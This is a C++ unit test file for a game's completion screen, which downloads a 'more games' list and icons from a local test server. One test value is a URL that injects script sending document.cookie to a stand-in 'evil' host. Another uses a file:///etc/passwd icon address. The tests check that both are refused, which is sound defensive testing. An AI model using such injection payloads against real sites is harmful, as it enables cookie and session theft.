// The completion screens with real downloads: a server on 127.0.0.1 serves more-games lists
// and icons, good and hostile, and the screen is played to through the real game.
#include <gtest/gtest.h>

#include <cmath>
#include <sstream>

#include "app/behaviours.hpp"
#include "app/headless_session.hpp"
#include "app/script_commands.hpp"
#include "app/script_runner.hpp"
#include "backends/desktop/curl_http.hpp"
#include "backends/desktop/local_server.hpp"
#include "backends/desktop/offscreen.hpp"
#include "desktop_test_support.hpp"
#include "engine/builtins.hpp"
#include "engine/text_file.hpp"
#include "screens/game_complete.hpp"

namespace lodge::test {
namespace {

using namespace std::chrono_literals;

const char* kHostile = "https://x/');fetch('//evil/'+document.cookie);//";

std::string games(int n, const std::string& icon_prefix = "/icon") {
  std::string s = "[";
  for (int i = 1; i <= n; ++i) {
    std::string url = i == 2 ? kHostile : "https://games.example/" + std::to_string(i);
    std::string escaped;
    for (char c : url) escaped += c == '"' || c == '\\' ? std::string("\\") + c : std::string(1, c);
    s += (i > 1 ? "," : "") + std::string("{\"Gameurl\":\"") + escaped + "\",\"IconUrl\":\"ICON" +
         icon_prefix + std::to_string(i) + ".png\",\"Rating\":5}";
  }
  return s + "]";
}

// Every icon address points at the server, whose port is known only once it listens.
std::string with_host(std::string list, const std::string& host) {
  for (std::size_t at; (at = list.find("ICON")) != std::string::npos;) list.replace(at, 4, host);
  return list;
}

struct Completion {
  TempFolder data{"lodge-complete"};
  PictureStore store;
  CurlHttp http{store};
  BehaviourRegistry registry;
  ScriptCommands commands;
  std::unique_ptr<HeadlessSession> session;
  std::ostringstream report;

  Completion(BuildKind build, const std::string& list_url,
             const std::filesystem::path& scene = scene_path("ads"), const char* script = nullptr,
             const char* stop_at = nullptr) {
    register_behaviours(registry);
    register_script_commands(commands);
    HeadlessSession::Options o;
    o.data_dir = data.path();
    o.build = build;
    o.durable = false;
    o.http = &http;
    session = std::make_unique<HeadlessSession>(registry, o);
    auto loaded = session->load(scene);
    for (auto& p : loaded.problems) ADD_FAILURE() << p.text();
    screen()->more_games_url = list_url;
    if (script) {
      // `stop_at` cuts the script before the first line that starts with it.
      std::string text = read_text_file(script, file_caps::kScript).value_or("");
      if (std::size_t cut = stop_at ? text.find(std::string("\n") + stop_at) : text.npos;
          cut != text.npos)
        text.resize(cut + 1);
      Script s = parse_script(text, script, commands);
      EXPECT_TRUE(s.ok()) << (s.ok() ? "" : s.errors.front());
      EXPECT_TRUE(ScriptRunner(*session, report).run(s).passed()) << report.str();
    } else {
      play(R"(tap Title/Play_Page/NewGame
tap Title/inst/Play
frames 1
tap inventory/right_arw
wait 0.7
tap inventory/right_arw
wait 0.7
tap Bg3/obj40
wait 1.05
drag-item 40 Bg3/board40
wait 5.1
)");
    }
    // Every download has answered and been handed to the game.
    for (int i = 0; i < 200 && http.pending() > 0; ++i) {
      http.wait_for_result(50ms);
      session->step();
    }
    EXPECT_EQ(http.pending(), 0u);
  }

  void play(const std::string& text) {
    Script s = parse_script(text, "test.lodge", commands);
    ASSERT_TRUE(s.ok()) << s.errors.front();
    ScriptOutcome o = ScriptRunner(*session, report).run(s);
    EXPECT_TRUE(o.passed()) << report.str();
  }
  GameComplete* screen() {
    return session->world().root().find("GameComplete")->get<GameComplete>();
  }
  Node* slot(int i) {
    return session->world().root().find("GameComplete/game" + std::to_string(i));
  }
  bool downloaded(int i) {
    Node* n = slot(i);
    return n && n->sprite() && n->sprite()->picture && n->sprite()->picture->name == "download";
  }
  bool clickable(int i) {
    Node* n = slot(i);
    return n && n->get<Button>() && n->get<Button>()->listeners() > 0;
  }
  // An icon that opens nothing is drawn faded rather than looking like a dead button.
  bool faded(int i) {
    Node* n = slot(i);
    return n && n->sprite() && n->sprite()->alpha() < 0.5f;
  }
};

class CompletionTest : public ::testing::Test {
 protected:
  void SetUp() override {
    Image big{1100, 4, std::vector<std::uint8_t>(1100 * 4 * 4, 200)};
    std::string icon = to_string(encode(halves(), false));
    std::map<std::string, LocalServer::Answer> answers;
    for (int i = 1; i <= 6; ++i) answers["/icon" + std::to_string(i) + ".png"] = {200, icon, ""};
    answers["/broken2.png"] = {200, "\x89PNG not really", ""};
    answers["/broken1.png"] = {200, icon, ""};
    answers["/broken3.png"] = {200, icon, ""};
    answers["/huge1.png"] = {200, to_string(encode(big, false)), ""};
    server_ = std::make_unique<LocalServer>(std::move(answers));
  }
  static std::string to_string(const std::vector<std::uint8_t>& v) { return {v.begin(), v.end()}; }
  std::string host() const { return server_->url(""); }
  // Serves `body` as the list; returns its address.
  std::string list(const std::string& body, int status = 200) {
    lists_.push_back(std::make_unique<LocalServer>(
        std::map<std::string, LocalServer::Answer>{{"/list.json", {status, body, ""}}}));
    return lists_.back()->url("/list.json");
  }
  std::unique_ptr<LocalServer> server_;
  std::vector<std::unique_ptr<LocalServer>> lists_;
};

TEST_F(CompletionTest, SixGamesFillTheFourIconsAndEachOpensItsOwnAddressAsAValue) {
  Completion run(BuildKind::web, list(with_host(games(6), host())));
  for (int i = 1; i <= 4; ++i) {
    EXPECT_TRUE(run.downloaded(i)) << i;
    EXPECT_TRUE(run.clickable(i)) << i;
    EXPECT_FALSE(run.faded(i)) << i;
  }
  EXPECT_EQ(server_->requests(), 4);  // the first four icons only
  EXPECT_EQ(run.screen()->allGames.size(), 6u);
  // The icon fits the place the scene laid out for it (1.4 units square), its shape kept.
  const Picture* p = run.slot(1)->sprite()->picture;
  EXPECT_NEAR(p->world_size().x, 1.4f, 1e-3f);
  EXPECT_NEAR(p->world_size().y, 0.7f, 1e-3f);

  run.play("tap GameComplete/game1\ntap GameComplete/game2\ntap GameComplete/game4\n");
  const auto& r = run.session->opener().requests();
  ASSERT_EQ(r.size(), 3u);
  EXPECT_EQ(r[0].url, "https://games.example/1");
  EXPECT_TRUE(r[0].accepted);
  // The hostile entry reaches the opener whole, as one value, and is refused there.
  EXPECT_EQ(r[1].url, kHostile);
  EXPECT_FALSE(r[1].accepted);
  EXPECT_EQ(r[2].url, "https://games.example/4");
}

TEST_F(CompletionTest, AShortListFillsOnlyItsIcons) {
  Completion run(BuildKind::web, list(with_host(games(2), host())));
  EXPECT_TRUE(run.downloaded(1));
  EXPECT_TRUE(run.downloaded(2));
  EXPECT_FALSE(run.downloaded(3));
  EXPECT_FALSE(run.clickable(3));
  EXPECT_EQ(run.slot(3)->sprite()->picture->name, "game");
  EXPECT_FALSE(run.faded(2));
  EXPECT_TRUE(run.faded(3));
}

TEST_F(CompletionTest, AListThatIsNotAListOfGamesLeavesTheScenesOwnIcons) {
  struct Case {
    const char* what;
    std::string body;
    int status;
  };
  std::string oversized = "[" + std::string(70 * 1024, ' ') + "]";
  for (const Case& c :
       {Case{"empty", "[]", 200}, Case{"malformed", "[{\"Gameurl\": \"x\"", 200},
        Case{"error page", "<html><body>Not Found</body></html>", 404},
        Case{"an object", "{\"data\": []}", 200}, Case{"oversized", oversized, 200}}) {
    SCOPED_TRACE(c.what);
    Completion run(BuildKind::web, list(c.body, c.status));
    for (int i = 1; i <= 4; ++i) {
      EXPECT_FALSE(run.downloaded(i)) << i;
      EXPECT_TRUE(run.faded(i)) << i;
    }
    EXPECT_EQ(server_->requests(), 0);
    EXPECT_TRUE(run.screen()->allGames.empty());
    // The game goes on: the score shows and the menu is gone.
    EXPECT_FALSE(run.session->world().root().find("Menu")->active_self());
  }
}

TEST_F(CompletionTest, ABrokenOrOversizedOrNonWebIconIsSkippedAndTheNextOneTried) {
  std::string body =
      "[{\"Gameurl\":\"https://g/1\",\"IconUrl\":\"" + host() +
      "/broken1.png\"},{\"Gameurl\":\"https://g/2\",\"IconUrl\":\"" + host() +
      "/broken2.png\"},{\"Gameurl\":\"https://g/3\",\"IconUrl\":\"file:///etc/passwd\"},"
      "{\"Gameurl\":\"https://g/4\",\"IconUrl\":\"" +
      host() + "/huge1.png\"}]";
  Completion run(BuildKind::web, list(body));
  EXPECT_TRUE(run.downloaded(1));
  EXPECT_FALSE(run.downloaded(2));
  EXPECT_FALSE(run.clickable(2));
  EXPECT_FALSE(run.downloaded(3));
  EXPECT_FALSE(run.downloaded(4));
  EXPECT_EQ(server_->requests(), 3);  // the file address is never asked for
}

TEST_F(CompletionTest, OffTheWebPageTheIconsOpenNothing) {
  Completion run(BuildKind::other, list(with_host(games(4), host())));
  EXPECT_TRUE(run.downloaded(1));
  EXPECT_TRUE(run.faded(1));
  run.play("tap GameComplete/game1\ntap GameComplete/more\n");
  EXPECT_TRUE(run.session->opener().requests().empty());
}

// A round badge in a colour of its own, as a game's icon might be.
std::string badge(std::uint8_t r, std::uint8_t g, std::uint8_t b) {
  Image img{140, 140, {}};
  for (int y = 0; y < 140; ++y)
    for (int x = 0; x < 140; ++x) {
      float dx = static_cast<float>(x) - 69.5f, dy = static_cast<float>(y) - 69.5f;
      float d = std::sqrt(dx * dx + dy * dy);
      bool in = d < 64, ring = d >= 52 && d < 64;
      std::uint8_t px[4] = {ring ? std::uint8_t(250) : r, ring ? std::uint8_t(240) : g,
                            ring ? std::uint8_t(220) : b, in ? std::uint8_t(255) : std::uint8_t(0)};
      img.rgba.insert(img.rgba.end(), px, px + 4);
    }
  auto bytes = encode(img, false);
  return {bytes.begin(), bytes.end()};
}

TEST(BundledCompletion, TheGamesScreenShowsTheDownloadedIcons) {
  std::map<std::string, LocalServer::Answer> answers{{"/b1.png", {200, badge(60, 110, 170), ""}},
                                                     {"/b2.png", {200, badge(170, 70, 60), ""}},
                                                     {"/b3.png", {200, badge(70, 140, 80), ""}},
                                                     {"/b4.png", {200, badge(200, 160, 50), ""}}};
  LocalServer icons(answers);
  std::string body = "[";
  for (int i = 1; i <= 5; ++i)
    body += std::string(i > 1 ? "," : "") + "{\"Gameurl\":\"https://games.example/" +
            std::to_string(i) + "\",\"IconUrl\":\"" + icons.url("/b" + std::to_string(i) + ".png") +
            "\"}";
  LocalServer list({{"/more_games.json", {200, body + "]", ""}}});
  std::filesystem::path game = std::filesystem::path(LODGE_SOURCE_DIR) / "content/hollow_lodge";
  // The walkthrough up to the screen, not on from it to the title.
  Completion run(BuildKind::web, list.url("/more_games.json"), game,
                 (game / "walkthrough.lodge").c_str(), "# The way on");
  Node* screen = run.session->world().root().find("GameComplete");
  ASSERT_TRUE(screen->active_in_hierarchy());
  for (int i = 1; i <= 4; ++i) EXPECT_TRUE(run.downloaded(i)) << i;
  EXPECT_EQ(icons.requests(), 4);
  // For a person to look at: LODGE_SHOTS_DIR names a folder for the picture.
  if (const char* dir = std::getenv("LODGE_SHOTS_DIR")) {
    OffscreenCanvas canvas(1280, 720, &run.store);
    canvas.draw(run.session->world());
    auto img = canvas.pixels();
    ASSERT_TRUE(img);
    EXPECT_TRUE(write_png(*img, std::string(dir) + "/complete-downloaded-icons.png"));
  }
}

}  // namespace
}  // namespace lodge::test
